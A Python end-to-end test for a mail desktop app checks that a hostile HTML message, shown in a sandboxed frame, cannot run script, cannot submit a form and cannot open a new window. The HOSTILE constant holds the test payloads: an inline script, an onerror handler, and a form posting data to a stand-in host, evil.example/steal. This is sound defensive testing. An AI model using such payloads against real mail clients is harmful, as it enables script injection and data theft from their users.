#!/usr/bin/python3
"""A trapped sandbox message in the real ornevo-mail window.

Runs itself again under a private session bus and a virtual display, starts an
unlocked gnome-keyring and the stand-in service with a hostile message trapped
in a sandbox, then starts the program with a test script that signs the
workspace in, opens the sandbox and the message, and clicks into its frame.
Nothing of the message may run, its form may not submit, its link must reach
the system's handler for web addresses (a recorder here), and no second
window may appear.

  trapped_frame_e2e.py PROGRAM FAKE_SERVICE WORLD_JSON
"""
import json
import os
import subprocess
import sys
import tempfile
import time
import urllib.request

PROGRAM, FAKE_SERVICE, WORLD = (os.path.abspath(p) for p in sys.argv[1:4])
LIMIT = 180

from e2e_support import (check, end_check, finish, private_session, record_default_application,  # noqa: E402
                        run_in_own_session, start_service, web_interface_missing)

run_in_own_session(__file__)


LANDING = "https://example.com/landing"
HOSTILE = ('<html><head><script>parent.__ran = "script"; document.documentElement.dataset.ran = "1";</script></head><body>'
           '<img src="data:," onerror="parent.__ran = \'handler\'">'
           '<form action="https://evil.example/steal" method="post" target="_blank"><input name="a" value="b">'
           '<button id="send">Send</button></form>'
           f'<a id="out" href="{LANDING}">Landing page</a></body></html>')


def click_at(x, y):
    """A real pointer click through the XTEST extension of the display."""
    import ctypes
    x11 = ctypes.cdll.LoadLibrary("libX11.so.6")
    xtst = ctypes.cdll.LoadLibrary("libXtst.so.6")
    x11.XOpenDisplay.restype = ctypes.c_void_p
    x11.XOpenDisplay.argtypes = [ctypes.c_char_p]
    x11.XFlush.argtypes = [ctypes.c_void_p]
    x11.XCloseDisplay.argtypes = [ctypes.c_void_p]
    xtst.XTestFakeMotionEvent.argtypes = [ctypes.c_void_p, ctypes.c_int, ctypes.c_int, ctypes.c_int, ctypes.c_ulong]
    xtst.XTestFakeButtonEvent.argtypes = [ctypes.c_void_p, ctypes.c_uint, ctypes.c_int, ctypes.c_ulong]
    display = x11.XOpenDisplay(None)
    xtst.XTestFakeMotionEvent(display, -1, x, y, 0)
    x11.XFlush(display)
    time.sleep(0.3)
    xtst.XTestFakeButtonEvent(display, 1, 1, 0)
    xtst.XTestFakeButtonEvent(display, 1, 0, 60)
    x11.XFlush(display)
    x11.XCloseDisplay(display)


def window_origin(wid):
    info = subprocess.run(["xwininfo", "-id", wid], capture_output=True, text=True).stdout
    pos = {}
    for line in info.splitlines():
        if "Absolute upper-left X:" in line:
            pos["x"] = int(line.split(":")[1])
        if "Absolute upper-left Y:" in line:
            pos["y"] = int(line.split(":")[1])
    return pos.get("x", 0), pos.get("y", 0)


def viewable_windows():
    """The mapped top-level windows of the display (there is no window manager)."""
    tree = subprocess.run(["xwininfo", "-root", "-children"], capture_output=True, text=True).stdout
    ids = [line.split()[0] for line in tree.splitlines() if line.strip().startswith("0x")]
    shown = []
    for wid in ids:
        info = subprocess.run(["xwininfo", "-id", wid], capture_output=True, text=True).stdout
        if "Map State: IsViewable" in info:
            shown.append(wid)
    return shown


PAGE_SCRIPT = r"""
(async () => {
  const report = (name, value) => window.webkit.messageHandlers.ovtest.postMessage({ name, value });
  const shell = window.__OV_SHELL__;
  const until = async (what, check) => {
    const end = Date.now() + 90000;
    for (;;) {
      const v = check();
      if (v) return v;
      if (Date.now() > end) throw new Error("timed out waiting for " + what);
      await new Promise((r) => setTimeout(r, 150));
    }
  };
  try {
    await shell.invoke("mail", { method: "signInAny", args: { email: "owner@acme.example", password: "demo-password-owner" } });
    const skip = await until("the main frame or onboarding", () =>
      document.querySelector('[data-testid="onboarding-skip"]') || document.querySelector('[data-testid="rail-sandboxes"]'));
    if (skip.dataset.testid === "onboarding-skip") skip.click();
    await until("the Sandboxes section", () => document.querySelector('[data-testid="rail-sandboxes"]'));
    if (!document.querySelector('[data-testid="rail-sandbox-sbx-checkout"]'))
      document.querySelector('[aria-label="Expand sandboxes"]').click();
    (await until("the sandbox", () => document.querySelector('[data-testid="rail-sandbox-sbx-checkout"]'))).click();
    const row = await until("the hostile row", () =>
      [...document.querySelectorAll('[data-testid="sandbox-message-row"]')].find((r) => r.textContent.includes("Hostile")));
    row.click();
    const frame = await until("the frame", () => {
      const f = document.querySelector('[data-testid="message-html"]');
      return f && f.contentDocument && f.contentDocument.querySelector("#out") ? f : null;
    });
    report("sandbox", frame.getAttribute("sandbox"));
    await new Promise((r) => setTimeout(r, 1500));
    const doc = frame.contentDocument;
    doc.querySelector("#send").click();
    const f = frame.getBoundingClientRect();
    const a = doc.querySelector("#out").getBoundingClientRect();
    // A real pointer click (from the test, through the X server) is a user's
    // gesture, as a popup needs; a script's click() would be refused anyway.
    report("link_at", [Math.round(f.left + a.left + a.width / 2), Math.round(f.top + a.top + a.height / 2)]);
    await new Promise((r) => setTimeout(r, 6000));
    report("ran", window.__ran ?? null);
    report("frame_ran", doc.documentElement.dataset.ran ?? null);
    report("frame_location", frame.contentWindow.location.href);
    report("location", location.href.split(":")[0]);
    report("clicked", true);
    await new Promise((r) => setTimeout(r, 3000));
  } catch (e) {
    report("script_error", String(e && e.stack || e));
  }
  window.webkit.messageHandlers.ovtest.postMessage({ quit: 0 });
})();
"""


def main():
    if web_interface_missing():
        return
    work = tempfile.mkdtemp(prefix="ov-trapped-e2e-")
    keyring_pid = service = program = None
    try:
        env, keyring_pid = private_session(work)

        token = "trapped-control-token-0123456789"
        service, port = start_service(FAKE_SERVICE, WORLD, "--control-token", token)
        env["OV_API_BASE"] = f"http://127.0.0.1:{port}/v1"
        urllib.request.urlopen(urllib.request.Request(
            f"http://127.0.0.1:{port}/__control/workspace-trap", method="POST",
            data=json.dumps({"sandboxId": "sbx-checkout", "subject": "Hostile", "bodyHtml": HOSTILE}).encode(),
            headers={"content-type": "application/json", "X-Control-Token": token}), timeout=10).read()

        # The system's handler for web addresses records what it was asked to open.
        opened_log = record_default_application(work, "Browser", "%u",
                                                ["x-scheme-handler/http", "x-scheme-handler/https"])

        script = os.path.join(work, "test-script.js")
        with open(script, "w") as f:
            f.write(PAGE_SCRIPT)
        program = subprocess.Popen([PROGRAM], env=dict(env, OV_SHELL_TEST_SCRIPT=script),
                                   stdout=subprocess.PIPE, stderr=subprocess.PIPE)
        reports, windows_before, windows_after = {}, None, None
        deadline = time.monotonic() + LIMIT
        for raw in program.stdout:
            line = raw.decode(errors="replace")
            if line.startswith("ovtest "):
                r = json.loads(line[len("ovtest "):])
                if isinstance(r, dict) and "name" in r:
                    reports[r["name"]] = r.get("value")
                    if r["name"] == "link_at":
                        windows_before = viewable_windows()
                        ox, oy = window_origin(windows_before[0]) if len(windows_before) == 1 else (0, 0)
                        click_at(ox + r["value"][0], oy + r["value"][1])
                    if r["name"] == "clicked":
                        windows_after = viewable_windows()
            if time.monotonic() > deadline:
                break
        try:
            code = program.wait(timeout=30)
        except subprocess.TimeoutExpired:
            program.kill()
            code = "timeout"
        err = program.stderr.read().decode(errors="replace")
        check(code == 0 and "script_error" not in reports,
              f"the program ran the script ({code}, {reports.get('script_error')}, {err[-800:]})")
        flags = (reports.get("sandbox") or "").split()
        check(flags and "allow-scripts" not in flags and "allow-forms" not in flags,
              f"the frame may neither run scripts nor submit forms ({reports.get('sandbox')})")
        check(reports.get("ran") is None and reports.get("frame_ran") is None,
              f"nothing of the message ran ({reports.get('ran')}, {reports.get('frame_ran')})")
        check(reports.get("frame_location") == "about:srcdoc", f"the form did not submit ({reports.get('frame_location')})")
        check(reports.get("location") == "ov-app", f"the window stayed on the app ({reports.get('location')})")
        opened = open(opened_log).read().split() if os.path.exists(opened_log) else []
        check(opened == [LANDING], f"the link went to the system's handler, once ({opened})")
        check(windows_before is not None and windows_after == windows_before,
              f"no window appeared ({windows_before} then {windows_after})")
    finally:
        if program and program.poll() is None:
            program.kill()
        end_check(work, keyring_pid, service)
    finish()


main()
